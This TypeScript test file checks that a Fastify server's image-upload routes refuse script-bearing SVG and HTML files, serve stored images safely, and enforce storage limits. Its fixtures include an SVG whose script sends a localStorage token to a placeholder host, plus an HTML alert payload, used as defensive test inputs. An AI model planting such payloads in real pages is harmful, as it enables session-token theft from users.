import type {FastifyInstance} from 'fastify';
import {
  ACCOUNT_UPLOAD_BYTES,
  IMAGE_SIZE_TEXT,
  IMAGE_TYPE_TEXT,
  keptUploadBytes,
  MAX_IMAGE_BYTES,
  MAX_UPLOAD_ACCOUNTS,
  STORE_FULL_TEXT,
} from '../files.ts';
import {resetAll} from '../state.ts';
import {call, multipart, signIn, startServer, type FilePart, type Role} from './harness.ts';

const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAABAAAAAQCAIAAACQkWg2AAAAFklEQVR4nGNQO7aDJMQwqmFUw/DVAAC2rqQQ8ScTuQAAAABJRU5ErkJggg==',
  'base64',
);
/** A JPEG's first bytes (SOI and an APP0 marker) and some body; the server reads only the start. */
const jpeg = (size = 64) => Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(size - 4, 7)]);
const WEBP = Buffer.concat([
  Buffer.from('RIFF'),
  Buffer.from([26, 0, 0, 0]),
  Buffer.from('WEBPVP8L'),
  Buffer.alloc(18, 1),
]);
const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/?t="+localStorage.getItem("token"))</script></svg>',
);
const HTML = Buffer.from('<!doctype html><script>alert(localStorage.token)</script>');
const GIF = Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;', 'latin1');
// An image's first bytes with a page behind them: kept, but only ever served as the image.
const PNG_WITH_PAGE = Buffer.concat([PNG, HTML]);

let app: FastifyInstance;
beforeAll(async () => {
  app = await startServer();
});
afterAll(() => app.close());
beforeEach(() => resetAll());

// Every route that takes an image: its field, who sends it and where the answer names the stored file.
const ROUTES: Array<[route: string, field: string, as: Role, address: (data: any) => unknown]> = [
  ['/api/upload/image', 'image', 'shopper', data => data.url],
  ['/api/auth/upload-avatar', 'avatar', 'shopper', data => data.avatarUrl],
  ['/api/kiv-application/upload-id-card', 'idCardBack', 'shopper', data => data.idCardBackUrl],
  ['/api/orders/501/messages/upload-image', 'image', 'marketShopper', data => data.originalUrl],
];

async function upload(route: string, as: Role, parts: FilePart[]) {
  const {body, headers} = multipart(parts);
  return call(app, 'POST', route, {token: await signIn(app, as), body, headers});
}

describe.each(ROUTES)('%s', (route, field, as, address) => {
  test.each([
    ['an SVG carrying a script', SVG, 'image/svg+xml'],
    ['an SVG declared as a PNG', SVG, 'image/png'],
    ['an HTML page declared as a JPEG', HTML, 'image/jpeg'],
    ['a GIF', GIF, 'image/gif'],
    ['an empty file', Buffer.alloc(0), 'image/jpeg'],
  ])('refuses %s, keeping nothing', async (_name, body, type) => {
    const before = keptUploadBytes();
    const answer = await upload(route, as, [{field, body, type}]);
    expect([answer.status, answer.code, answer.message]).toEqual([400, 400, IMAGE_TYPE_TEXT]);
    expect(keptUploadBytes()).toBe(before);
  });

  test.each([
    ['a JPEG declared as a PNG', jpeg(), 'image/png', 'image/jpeg'],
    ['a PNG', PNG, 'image/png', 'image/png'],
    ['a WebP declared as bytes', WEBP, 'application/octet-stream', 'image/webp'],
    ['a PNG with a page behind it', PNG_WITH_PAGE, 'text/html', 'image/png'],
  ])('keeps %s and serves it as the type its bytes show', async (_name, body, type, served) => {
    const answer = await upload(route, as, [{field, body, type}]);
    expect(answer.code).toBe(200);
    const file = await call(app, 'GET', String(address(answer.data)));
    expect(file.status).toBe(200);
    expect(file.headers['content-type']).toBe(served);
    expect(file.headers['x-content-type-options']).toBe('nosniff');
    expect(file.headers['content-security-policy']).toContain('sandbox');
    expect(file.raw.equals(body)).toBe(true);
  });
});

describe('sizes', () => {
  test.each([
    ['one at the limit is kept', MAX_IMAGE_BYTES, 200],
    ['one a byte over the limit is refused', MAX_IMAGE_BYTES + 1, 400],
  ])('%s', async (_name, size, status) => {
    const answer = await upload('/api/upload/image', 'shopper', [{field: 'image', body: jpeg(size)}]);
    expect(answer.status).toBe(status);
    if (status === 400) {
      expect(answer.message).toBe(IMAGE_SIZE_TEXT);
      expect(keptUploadBytes()).toBe(0);
    }
  });

  it('keeps only the part a route takes: other fields, however large, and a second image are dropped unread', async () => {
    const image = jpeg(1000);
    const answer = await upload('/api/auth/upload-avatar', 'shopper', [
      {field: 'attachment', body: Buffer.alloc(MAX_IMAGE_BYTES + 4096, 1), type: 'application/octet-stream'},
      {field: 'avatar', body: image},
      {field: 'avatar', body: jpeg(3000)},
    ]);
    expect(answer.code).toBe(200);
    expect(keptUploadBytes()).toBe(image.length);
  });
});

describe('the room of each account', () => {
  const ids: Record<Role, number> = {shopper: 1, runner: 2, admin: 3, approvedApplicant: 4, marketShopper: 5};
  const status = async (address: string) => (await call(app, 'GET', address)).status;
  const BIG = Math.round(4.9 * 1024 * 1024);

  it("past its room an account loses its own oldest uploads, never another's or the stand-in's own pictures", async () => {
    const idCard = await upload('/api/kiv-application/upload-id-card', 'marketShopper', [
      {field: 'idCardFront', body: jpeg(2000)},
    ]);
    const runnerPhoto = await upload('/api/upload/image', 'runner', [{field: 'image', body: jpeg(BIG)}]);
    const mine: string[] = [];
    for (let i = 0; i < 7; i++) {
      mine.push((await upload('/api/upload/image', 'shopper', [{field: 'image', body: jpeg(BIG)}])).data.url);
    }
    const kept = Math.floor(ACCOUNT_UPLOAD_BYTES / BIG);
    expect(await Promise.all(mine.map(status))).toEqual([...Array(7 - kept).fill(404), ...Array(kept).fill(200)]);
    expect(keptUploadBytes(ids.shopper)).toBeLessThanOrEqual(ACCOUNT_UPLOAD_BYTES);

    expect(await status(idCard.data.idCardFrontUrl)).toBe(200);
    expect(await status(runnerPhoto.data.url)).toBe(200);
    expect(keptUploadBytes(ids.marketShopper)).toBe(2000);
    for (const picture of ['/uploads/product-1.svg', '/uploads/message-receipt.svg']) {
      expect(await status(picture)).toBe(200);
    }
  });

  it(`keeps uploads of at most ${MAX_UPLOAD_ACCOUNTS} accounts; a further one is refused, the others go on`, async () => {
    const phones = Array.from({length: MAX_UPLOAD_ACCOUNTS}, (_, i) => `1390000${String(i).padStart(4, '0')}`);
    const tokens: string[] = [];
    for (const phone of phones) {
      tokens.push((await call(app, 'POST', '/api/auth/login-sms', {body: {phone, smsCode: '1234'}})).data.token);
    }
    const send = async (token: string) => {
      const {body, headers} = multipart([{field: 'image', body: jpeg(1000)}]);
      return call(app, 'POST', '/api/upload/image', {token, body, headers});
    };
    for (const token of tokens.slice(0, -1)) {
      expect((await send(token)).code).toBe(200);
    }
    expect((await upload('/api/upload/image', 'shopper', [{field: 'image', body: jpeg(1000)}])).code).toBe(200);

    const refused = await send(tokens[tokens.length - 1]);
    expect([refused.status, refused.message]).toEqual([400, STORE_FULL_TEXT]);
    expect(keptUploadBytes()).toBe(MAX_UPLOAD_ACCOUNTS * 1000);
    // An account that already keeps uploads still may, within its own room.
    expect((await send(tokens[0])).code).toBe(200);
    expect((await upload('/api/upload/image', 'shopper', [{field: 'image', body: jpeg(1000)}])).code).toBe(200);
  });
});

it("serves the stand-in's own pictures so that they cannot run as a page either", async () => {
  const file = await call(app, 'GET', '/uploads/product-1.svg');
  expect(file.headers['content-type']).toBe('image/svg+xml');
  expect(file.headers['x-content-type-options']).toBe('nosniff');
  expect(file.headers['content-security-policy']).toBe("default-src 'none'; sandbox");
});
